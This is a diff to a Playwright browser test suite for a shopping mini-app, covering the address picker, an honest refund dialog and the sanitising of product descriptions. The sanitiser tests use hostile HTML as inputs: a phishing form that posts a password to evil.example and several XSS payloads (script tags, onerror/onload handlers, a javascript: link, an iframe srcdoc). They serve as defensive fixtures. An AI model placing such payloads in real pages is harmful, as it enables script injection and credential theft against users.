@@ -16,16 +16,39 @@ async function confirmDialog(page: Page, text: string): Promise<void> {
   await dialog.locator('.van-dialog__confirm').click()
 }
 
-async function pick(page: Page, field: 'province' | 'city' | 'district', option: string): Promise<void> {
+/** Picks the three names in the address book's area picker (Vant's), a row at a time as a finger would. */
+async function pickArea(page: Page, names: [string, string, string]): Promise<void> {
   // The edit sheet and the picker are drawn over the page, outside its frame.
-  const region = page.locator(`.ab-sheet__body .ab-sheet__region[data-field="${field}"]`)
-  await region.click()
-  const picker = page.locator('.van-popup:visible .van-picker')
-  await picker.locator('.van-picker-column__item', { hasText: option }).first().click()
-  // The column scrolls to the tapped row before confirming reads it.
-  await page.waitForTimeout(400)
+  await page.locator('.ab-sheet__body .ab-sheet__region[data-field="province"]').click()
+  const picker = page.locator('.van-popup:visible [data-testid="area-picker"]')
+  await picker.waitFor()
+  for (const [i, name] of names.entries()) {
+    const column = picker.locator('.van-picker-column').nth(i)
+    for (let step = 0; step < 60; step++) {
+      const texts = await column.locator('.van-picker-column__item').allTextContents()
+      const at = texts.indexOf(await column.locator('.van-picker-column__item--selected').textContent() ?? '')
+      const want = texts.indexOf(name)
+      expect(want).toBeGreaterThanOrEqual(0)
+      if (at === want) break
+      // The next row towards the wanted one is always in sight.
+      await column.locator('.van-picker-column__item').nth(at + Math.sign(want - at)).click()
+      await page.waitForTimeout(120)
+    }
+    await expect.poll(() => column.locator('.van-picker-column__item--selected').textContent()).toBe(name)
+  }
+  await page.waitForTimeout(300)
   await picker.locator('.van-picker__confirm').click()
-  await expect.poll(() => region.textContent()).toBe(option)
+  const field = (f: string) => page.locator(`.ab-sheet__body .ab-sheet__region[data-field="${f}"]`).textContent()
+  await expect.poll(() => Promise.all(['province', 'city', 'district'].map(field))).toEqual(names)
+}
+
+/** Product 101 with the given long description, opened on its detail page by a logged-in buyer. */
+async function describedProduct(content: string): Promise<{ page: Page; content: ReturnType<Page['locator']> }> {
+  await h().control('/__test/products/101', { content })
+  const page = await h().newPage()
+  await h().loginAs(page)
+  await h().open(page, '/pages/mall/detail?id=101')
+  return { page, content: frame(page).locator('.detail__content') }
 }
 
 async function balanceFen(userId: number): Promise<number> {
@@ -70,14 +93,13 @@ describe('the mall in the browser', () => {
     await sheet.waitFor()
     await sheet.locator('[data-field="name"]').fill('小川')
     await sheet.locator('[data-field="phone"]').fill('13800000001')
-    await pick(page, 'province', '浙江省')
-    await pick(page, 'city', '杭州市')
-    await pick(page, 'district', '西湖区')
+    // A real district from the full region table.
+    await pickArea(page, ['浙江省', '温州市', '洞头区'])
     await sheet.locator('[data-field="address"]').fill('龙井路1号')
     await sheet.getByRole('button', { name: '保存' }).click()
     await expect.poll(() => toastText(page)).toContain('保存成功')
     await expect.poll(() => visibleRoute(page), { timeout: 5000 }).toBe('pages/mall/order')
-    await expect.poll(() => frame(page).locator('.order__address-line').textContent()).toBe('浙江省杭州市西湖区龙井路1号')
+    await expect.poll(() => frame(page).locator('.order__address-line').textContent()).toBe('浙江省温州市洞头区龙井路1号')
     await expect.poll(() => frame(page).locator('.order__total').textContent()).toBe('合计:¥99.80')
     await expect.poll(() => frame(page).locator('.order__row', { hasText: '运费' }).textContent()).toContain('免运费')
 
@@ -109,7 +131,7 @@ describe('the mall in the browser', () => {
     await expect.poll(() => frame(page).locator('.orders__item-name').first().textContent()).toBe('赣南脐橙 5kg')
     await frame(page).getByRole('button', { name: '订单详情' }).click()
     await expect.poll(() => visibleRoute(page)).toBe('pages/mall/order-detail')
-    await expect.poll(() => frame(page).locator('.od__where').textContent()).toBe('浙江省杭州市西湖区龙井路1号')
+    await expect.poll(() => frame(page).locator('.od__where').textContent()).toBe('浙江省温州市洞头区龙井路1号')
     await expect.poll(() => frame(page).locator('.od__row--pay').textContent()).toContain('¥99.8')
   })
 
@@ -134,7 +156,7 @@ describe('the mall in the browser', () => {
     await expect.poll(() => frame(page).locator('.fav__tab[data-tab="product"]').textContent()).toContain('商品收藏 (1)')
   })
 
-  it('the refund form checks its fields in order and acknowledges on the page alone', async () => {
+  it('the refund form checks its fields in order and answers honestly: no submission, a chat with the shop', async () => {
     const page = await h().newPage()
     const { user } = await h().loginAs(page)
     const created = await h().control<{ data: { order_id: number } }>('/__test/orders', { user_id: user.id, items: [{ product_id: 101, quantity: 1 }, { product_id: 106, quantity: 2 }] })
@@ -159,33 +181,51 @@ describe('the mall in the browser', () => {
     await frame(page).locator('.refund__amount').fill('0')
     await submit.click()
     await expect.poll(() => toastText(page)).toContain('请输入正确的退款金额')
-    await frame(page).locator('.refund__amount').fill('12.5')
+    await frame(page).locator('.refund__amount').fill('12.5元')
     await submit.click()
     await expect.poll(() => toastText(page)).toContain('请填写联系方式')
     await frame(page).locator('.refund__phone').fill('1380000000199')
     await expect.poll(() => frame(page).locator('.refund__phone').inputValue()).toBe('13800000001')
     await submit.click()
-    await confirmDialog(page, '确定提交退款申请？')
-    await expect.poll(() => toastText(page)).toContain('退款申请已提交')
-    await expect.poll(() => visibleRoute(page), { timeout: 5000 }).toBe('pages/mall/order-detail')
-    // Nothing reached the server: the order is as it was.
+    // No submission is reported: the dialog says how the refund is handled.
+    const answer = page.locator('.van-dialog:visible', { hasText: '请联系商家退款' })
+    await answer.waitFor()
+    expect(await answer.textContent()).toContain('本页填写的内容不会提交')
+    expect(await answer.textContent()).toContain('¥12.50')
+    expect(await toastText(page)).not.toContain('已提交')
+    await answer.locator('.van-dialog__cancel').click()
+    await expect.poll(() => visibleRoute(page)).toBe('pages/mall/refund')
+    expect(await frame(page).locator('.refund__amount').inputValue()).toBe('12.5元')
+    await submit.click()
+    await confirmDialog(page, '请联系商家退款')
+    await expect.poll(() => visibleRoute(page)).toBe('pages/message/chat')
+    expect(await stackRoutes(page)).toContain('pages/mall/refund')
+    // Back through the form to the order: nothing reached the server, the order is as it was.
+    await page.goBack()
+    await expect.poll(() => visibleRoute(page)).toBe('pages/mall/refund')
+    await page.goBack()
+    await expect.poll(() => visibleRoute(page)).toBe('pages/mall/order-detail')
     await expect.poll(() => frame(page).locator('.od__status').textContent()).toBe('待收货')
   })
 
+  it('a description with an unclosed dropped tag still shows the text after it', async () => {
+    const { content } = await describedProduct(
+      '<p>明前头采</p><form action="https://evil.example/steal"><input name="pwd"><p>七天无理由退换</p>' +
+        '<math><mi>x</mi><p>冲泡水温85度</p><button>领奖</button>',
+    )
+    await expect.poll(() => content.locator('p').allTextContents()).toEqual(['明前头采', '七天无理由退换', '冲泡水温85度'])
+    expect(await content.locator('form, input, button, math').count()).toBe(0)
+  })
+
   it('a hostile product description is drawn sanitised: no script runs, no handler, no javascript: link', async () => {
-    await h().control('/__test/products/101', {
-      content:
-        '<p id="safe">产地直发</p><script>window.__pwned = "script"</script>' +
+    const { page, content } = await describedProduct(
+      '<p id="safe">产地直发</p><script>window.__pwned = "script"</script>' +
         '<img src="/static/products/p1.png" onerror="window.__pwned = \'onerror\'" onload="window.__pwned = \'onload\'">' +
         '<img src="x" onerror="window.__pwned = \'broken\'">' +
         '<a href="javascript:window.__pwned=\'link\'">点我领奖</a>' +
         '<svg onload="window.__pwned=\'svg\'"></svg><iframe srcdoc="<script>parent.__pwned=\'iframe\'</script>"></iframe>' +
         '<style>.detail{display:none}</style>',
-    })
-    const page = await h().newPage()
-    await h().loginAs(page)
-    await h().open(page, '/pages/mall/detail?id=101')
-    const content = frame(page).locator('.detail__content')
+    )
     await expect.poll(() => content.textContent()).toBe('产地直发点我领奖')
     await content.getByText('点我领奖').click()
     await page.waitForTimeout(500)
